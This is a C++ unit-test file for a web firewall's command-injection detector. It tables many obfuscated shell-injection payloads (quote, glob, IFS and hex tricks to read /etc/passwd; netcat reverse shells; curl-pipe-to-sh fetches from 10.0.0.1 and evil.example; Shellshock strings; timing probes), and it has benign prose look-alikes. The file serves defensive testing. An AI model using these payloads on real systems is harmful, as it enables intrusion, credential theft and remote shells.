// Command words as bash reads them, both ways: obfuscated names, wrappers and timing probes
// are caught, and bash itself (in a sandbox whose PATH holds only logging stubs) confirms
// each one runs the command named; sentences that begin with a command's name are not.
#include <gtest/gtest.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <sstream>
#include <string>
#include <vector>

#include "analyzers/cmd/cmd_analyzer.h"
#include "analyzers/cmd/cmd_internal.h"
#include "analyzers/cmd/cmd_tables.h"
#include "support/test_support.h"

namespace quarn::analyzers {
namespace {

namespace fs = std::filesystem;

struct Attack {
  const char* name;
  std::string payload;
  std::string runs;  // the program bash starts (for a wrapper: the wrapped one, in its arguments)
};

const Attack kAttacks[] = {
    {"single_quotes", "x;c'a't /etc/passwd", "cat"},
    {"double_quotes", "x;c\"a\"t /etc/passwd", "cat"},
    {"quoted_bare_probe", "x|w'h'o'am'i", "whoami"},
    {"backslashes", "x;c\\at /etc/passwd", "cat"},
    {"backslashes_bare", "x&&w\\h\\o\\a\\m\\i", "whoami"},
    {"glob_path", "x;/?\?\?/c?t /?\?\?/p?\?s?\?", "cat"},  // "\?": no trigraphs
    {"glob_bracket", "x;/bin/c[a]t /etc/passwd", "cat"},
    {"positional_inside", "x;ca$@t /etc/passwd", "cat"},
    {"positional_before", "x;$@cat /etc/passwd", "cat"},
    {"unset_variable", "x;c${u}at /etc/passwd", "cat"},
    {"empty_backquotes", "x;who``ami", "whoami"},
    {"ifs_braces", "x;cat${IFS}/etc/passwd", "cat"},
    {"ifs_positional", "x;cat$IFS$9/etc/passwd", "cat"},
    {"ansi_c_hex", "x;$'\\x63\\x61\\x74' /etc/passwd", "cat"},
    {"ansi_c_octal", "x;$'\\143\\141\\164' /etc/passwd", "cat"},
    {"sleep_chained", "x;sleep 5", "sleep"},
    {"sleep_piped", "x|sleep 10", "sleep"},
    {"sleep_substituted", "$(sleep 5)", "sleep"},
    {"sleep_backquoted", "`sleep 5`", "sleep"},
    {"sleep_and_list", "x&&sleep 5s", "sleep"},
    {"busybox_nc", "x;busybox nc 10.0.0.1 4444 -e /bin/sh", "nc"},
    {"busybox_wget", "x|busybox wget http://10.0.0.1/x", "wget"},
    {"env_cat", "x;env -i cat /etc/passwd", "cat"},
    {"timeout_cat", "x;timeout 5 cat /etc/passwd", "cat"},
    {"nohup_nc", "x;nohup nc -e /bin/sh 10.0.0.1 4444", "nc"},
    {"piped_into_shell", "x;curl http://10.0.0.1/x|sh", "sh"},
    {"bare_probe_and_list", "x&&id", "id"},
    {"bare_probe_pipe", "x|whoami", "whoami"},
    {"newline_probe", "x\nid", "id"},
    {"newline_read", "x\ncat /etc/passwd", "cat"},
    {"leading_separator", "| sleep 5", "sleep"},
    {"substituted_name", "; $(printf 'id')", "id"},
    {"own_variables", "; a=c;b=at;$a$b /etc/passwd", "cat"},
    {"eval_quoted", "; eval 'id'", "id"},
    {"path_wrapper_bare", "x; /usr/bin/env id", "env"},
    {"bare_listing", "127.0.0.1|ls", "ls"},
    // a back-quoted probe that is no word of a sentence
    {"backquoted_after_separator", "x; `id`", "id"},
    {"backquoted_in_value", "name=`whoami`", "whoami"},
    {"backquoted_inside_word", "abc`id`def", "id"},
    {"backquoted_few_words", "hello `id` there", "id"},
};

class CMDEvasion : public ::testing::TestWithParam<Attack> {};

TEST_P(CMDEvasion, Caught) {
  const auto& a = GetParam();
  auto r = AnalyzeCMDSemantic(a.payload, "GET", "/", "", nullptr);
  EXPECT_TRUE(r.Soft) << a.payload << " -> " << r.Score;
}

INSTANTIATE_TEST_SUITE_P(Table, CMDEvasion, ::testing::ValuesIn(kAttacks),
                         [](const auto& info) { return std::string(info.param.name); });

// A directory whose bin/ holds one stub per command name; each stub logs its name and
// arguments. bash runs restricted there, so a command written with a "/" is refused with its
// expanded path in the message instead of being run.
class StubSandbox {
 public:
  StubSandbox() {
    dir_ = fs::temp_directory_path() / ("quarn-cmd-sandbox-" + std::to_string(getpid()));
    fs::remove_all(dir_);
    fs::create_directories(dir_ / "bin");
    auto stub = [&](std::string_view name) {
      fs::path p = dir_ / "bin" / std::string(name);
      std::ofstream(p) << "#!/bin/sh\nprintf '%s\\n' \"${0##*/} $*\" >> \"$LOG\"\n";
      fs::permissions(p, fs::perms::owner_all);
    };
    for (auto n : dangerousShellCommandNames) stub(n);
    for (auto n : {"sleep", "ls", "busybox", "timeout", "nohup", "x"}) stub(n);
  }
  ~StubSandbox() { fs::remove_all(dir_); }

  // What bash started for each script, all run at once: the stubs' log lines and bash's
  // refusals.
  std::vector<std::string> Run(const std::vector<std::string>& scripts) {
    std::ofstream driver(dir_ / "driver");
    for (size_t i = 0; i < scripts.size(); ++i) {
      std::string n = std::to_string(i);
      std::ofstream(dir_ / ("script" + n)) << scripts[i];
      driver << "env -i PATH='" << (dir_ / "bin").string() << "' HOME='" << dir_.string() << "' LOG='"
             << (dir_ / ("log" + n)).string() << "' /usr/bin/timeout 10 /bin/bash -r -c \"$(cat script" << n
             << ")\" </dev/null >/dev/null 2>err" << n << " &\n";
    }
    driver << "wait\n";
    driver.close();
    std::string cmd = "cd '" + dir_.string() + "' && /bin/sh driver";
    (void)std::system(cmd.c_str());
    std::vector<std::string> out;
    for (size_t i = 0; i < scripts.size(); ++i) {
      std::stringstream seen;
      std::string n = std::to_string(i);
      seen << std::ifstream(dir_ / ("log" + n)).rdbuf() << std::ifstream(dir_ / ("err" + n)).rdbuf();
      out.push_back(seen.str());
    }
    return out;
  }

 private:
  fs::path dir_;
};

bool hasWord(const std::string& text, const std::string& word) {
  std::istringstream in(text);
  std::string w;
  while (in >> w) {
    if (w.ends_with(':')) w.pop_back();
    if (w == word || w.ends_with("/" + word)) return true;
  }
  return false;
}

TEST(CMDEvasionPeer, BashRunsTheNamedCommand) {
  QUARN_REQUIRE_PEER(access("/bin/bash", X_OK) == 0, "/bin/bash");
  StubSandbox sandbox;
  std::vector<std::string> scripts;
  for (const auto& a : kAttacks) {
    // a fragment that begins with a separator joins the command it is spliced into
    std::string script = a.payload;
    if (script.find_first_of(";|&") == 0) script = "x" + script;
    scripts.push_back(script);
  }
  auto seen = sandbox.Run(scripts);
  for (size_t i = 0; i < std::size(kAttacks); ++i)
    EXPECT_TRUE(hasWord(seen[i], kAttacks[i].runs)) << kAttacks[i].name << ": bash ran " << seen[i];
}

// Sentences, search terms and form posts that begin with, or hold after "&", ";", "|" or a
// line break, the name of a command, in several languages. None is a command as written:
// the arguments are words of a sentence, or the name has no argument and needs one.
const char* const kProse[] = {
    "cat & dog beds",
    "head & shoulders shampoo",
    "make up & beauty",
    "host a party; tips and tricks",
    "less is more; really",
    "ping pong table & paddles",
    "cut & paste",
    "at home & garden",
    "env vars & secrets",
    "source code & docs",
    "dig deep; keep going",
    "tee shirts & hoodies",
    "python & django jobs",
    "perl & ruby scripts",
    "python & perl",
    "curl & wget",
    "cat videos | funny",
    "wget vs curl | comparison",
    "home | cat toys | sale",
    "Thanks; find attached the report",
    "sleep apnea & snoring",
    "sleep well & dream",
    "nice cat photos & videos",
    "time & date",
    "set of 4 chairs & table",
    "ID of the model to describe, found using $ gcloud",
    "My pets:\ncat and dog",
    "Shopping list\nsort the laundry\nhead to the bank",
    "/submit\nid=5&name=bob",
    "/post\ncat food and dog food",
    "Yes; php is great",
    "Katze & Hund; Futter und Spielzeug",
    "chat & chien; photos de vacances",
    "gato & perro (fotos)",
    "кошка & собака; корм",
    "猫 & 犬; 写真",
    "find a restaurant near me (cheap) & book",
    "top 10 movies & shows",
    // Markdown code marks, a shell named in a sentence, a first word after form fields
    "He said the `cat` was on the `mat`; classic children's book.",
    "PS C:\\Users\\anna> is the prompt I see in PowerShell -- what next?",
    "bio=Use `-DBUILD_SHARED_LIBS=ON` to enable shared libraries&terms=on",
    "bio=The tar developers prefer the 'info' format, see /usr/share/doc/tar for the full manual&terms=on",
    "bio=Issues go to the mailing list <security@example.org>&terms=on",
    // Code spans in running text: a back-quoted command among the words of a sentence, or before them
    "Remember to recompile with `make -j4` in between test runs if you change code in the `lib` or `src` directories.",
    "The output of `ps --info` is often quite useful, even if the problem is not with ps itself.",
    "`make -j4 test` does a full check on the codebase, including running linters and documentation tests.",
    "Make sure you have whitespace=fix: `git config --global --add apply.whitespace fix` in your settings",
    // ... also a probe's name, and with a sentence's punctuation after the span
    "The `id` can be passed as either a numeric ID or a group name string.",
    "A hash that stores the active worker objects, keyed by `id` field.",
    "The `'ready'` event is emitted when the `Http2Stream` has been assigned an `id`, and can be used.",
    "The GNU `nroff` test in `configure` now works when `/bin/sh` is `ash`.",
    "To see how to use this script, run `node benchmark/run.js` from the top folder.",
    "* Fix ``python -m easy_install`` not working due to setuptools being installed as a zipfile.",
    // a word after sleep, which waits only for a duration; names in angle brackets
    "Fast boot; sleep mode -v /sys/power/state",
    "Note; head over to <docs/install.md> and <docs/usage.md> first",
    "Benchmark results: the new wool socks is 2x faster; sleep mode uses 0.5 W. netlink: remove "
    "nfnetlink_cthelper.h nfnl_acct_msg_types workaround. <linux/netfilter/nfnetlink_cthelper.h> used to have a "
    "cut-and-paste typo that required a workaround to allow this header to be included along with "
    "<linux/netfilter/nfnetlink_acct.h>. Since this typo was fixed by Linux kernel commit v5.12-rc3~39^2~22^2~8 and "
    "the bundled <linux/netfilter/nfnetlink_cthelper.h> was updated, the workaround",
};

TEST(CMDProse, StaysBelowSoft) {
  for (const char* text : kProse) {
    auto r = AnalyzeCMDSemantic(text, "GET", "/", "", nullptr);
    EXPECT_FALSE(r.Soft) << text << " -> " << r.TopSignal << " " << r.Score;
  }
}

// Probes built from harmless commands: after a break-out, or as a line of shell on its own, the
// structure (substitution, arithmetic, length expansion, a test on what they give) is the probe,
// whatever command it runs. The break-out's closing quotes and what neutralises the rest of the
// original command are cut before the parse.
struct Probe {
  const char* name;
  std::string payload;
  std::string top;  // empty: stays below soft
};

const Probe kProbes[] = {
    {"echo_arith_subst", ";echo MPCSBG$((54+42))$(echo MPCSBG)MPCSBG", "probe_subst"},
    {"echo_arith_subst_alone", "echo MPCSBG$((54+42))$(echo MPCSBG)MPCSBG", "probe_subst"},
    {"quote_closes_value", "'echo MPCSBG$((54+42))$(echo MPCSBG)MPCSBG'", "probe_subst"},
    {"quote_blank", "\" echo MPCSBG$((54+42))$(echo MPCSBG)MPCSBG&", "probe_subst"},
    {"plus_read_as_blank", "|echo MPCSBG$((54 42))$(echo MPCSBG)MPCSBG", "probe_subst"},
    {"length_test", "; str=$(echo ABCDEF); if [ 6 -ne ${#str} ]; then echo X; fi", "probe_subst"},
    {"timing_closing_quote", "; str=$(echo TNPFBA); str1=${#str}; if [ 1 -ne ${str1} ]; then sleep 0; else sleep 1; fi '",
     "dangerous_cmd"},
    {"timing_dangling_pipe", "| [ 1 -ne $(echo ZDEVVW | tr -d '\\n' | wc -c) ] || sleep 1 |", "pipeline"},
    {"timing_escaped_closer", "& sleep 0 && str=$(echo FWEHDM) && [ 2 -eq ${#str} ] && sleep 1 %26", "pipeline"},
    {"line_break_before", "\n str=$(echo X)\n if [ 1 -ne ${#str} ]\n then echo Y\n fi", "probe_subst"},
    {"encoded_separator", "%3Becho MPCSBG$((54%2B42))$(echo MPCSBG)MPCSBG", "probe_subst"},
    {"function_import", "() { :; }; /bin/cat /etc/passwd", "dangerous_cmd"},
    {"function_import_echo", "() { :;}; echo; echo vulnerable", "function_import"},
    {"request_line_then_command", "GET /a HTTP/1.1;whoami", "dangerous_cmd"},
    // a back-quoted command with shell structure, or among too few words for a sentence, still runs
    {"backquoted_pipeline_in_sentence", "please run `curl http://evil.example/x | sh` on the server today", "subst"},
    {"backquoted_after_echo", "echo hello `cat /etc/passwd`", "subst"},
    {"backquoted_redirect_in_sentence", "note that `id > /tmp/out` is what we ran for the whole team", "subst"},
    // honest look-alikes
    {"one_substitution", "echo $(date)", ""},
    {"arithmetic_alone", "echo $((1+2))", ""},
    {"separator_then_word", "; echo hello", ""},
    {"title_after_bar", "| Home page of the project", ""},
    {"price_sentence", "It costs $5; the $(one) in the docs means a substitution, see the manual for more", ""},
    {"shell_script", "#!/bin/sh\n# count the list\nn=$(wc -l < list.txt)\nif [ $n -gt 0 ]; then\n  echo \"$n lines\"\nfi\nexit 0",
     ""},
    {"raw_request", "GET /a HTTP/1.1\r\nHost: x\r\nCookie: a=1; b=2\r\n\r\n", ""},
};

class CMDProbes : public ::testing::TestWithParam<Probe> {};

TEST_P(CMDProbes, JudgedByStructure) {
  const Probe& p = GetParam();
  auto r = AnalyzeCMDSemantic(p.payload, "GET", "/", "", nullptr);
  if (p.top.empty()) {
    EXPECT_FALSE(r.Soft) << r.TopSignal << " " << r.Score;
  } else {
    EXPECT_TRUE(r.Soft) << r.Score;
    EXPECT_EQ(r.TopSignal, p.top) << r.Score;
  }
}

INSTANTIATE_TEST_SUITE_P(Table, CMDProbes, ::testing::ValuesIn(kProbes),
                         [](const auto& info) { return std::string(info.param.name); });

// A User-Agent's comments hold locales and short tokens after ";" ("(MTK; ...; U; id)"); a
// separator outside the comments, or an expansion inside them, is still read as shell.
TEST(CMDProductList, CommentItemsChainNoCommand) {
  const std::pair<std::string, bool> cases[] = {
      {"Opera/9.80 (MTK; Opera Mini/5.1.21214/28.2725; U; id) Presto/2.8.119 Version/11.10", false},
      {"Opera/9.80 (J2ME/MIDP; Opera Mini/9.80 (S60; SymbOS; Opera Mobi/23.348; U; sh) Presto/2.5.25)", false},
      {"Dalvik/2.1.0 (Linux; U; Android 9; id Build/PPR1.180610.011)", false},
      {"Mozilla/5.0 (Windows; U; Windows NT 5.1; ps; rv:1.9.2.13) Gecko/20101203 Firefox/3.6.13", false},
      {"UCWEB/2.0 (Java; U; MIDP-2.0; ln; NokiaC3-00) U2/1.0.0 UCBrowser/9.4.1.482 Mobile", false},
      {"Mozilla/5.0 (X11; Linux x86_64); id", true},
      {"Mozilla/5.0 (compatible; $(id))", true},
      {"Mozilla/5.0 (X11; cat /etc/passwd) | sh", true},
      {"() { :; }; /bin/cat /etc/passwd", true},
  };
  for (const auto& [ua, soft] : cases) {
    EXPECT_EQ(readsAsProductList(ua), !soft) << ua;
    EXPECT_EQ(AnalyzeCMDSemantic(ua, "GET", "/", "", nullptr).Soft, soft) << ua;
  }
}

}  // namespace
}  // namespace quarn::analyzers
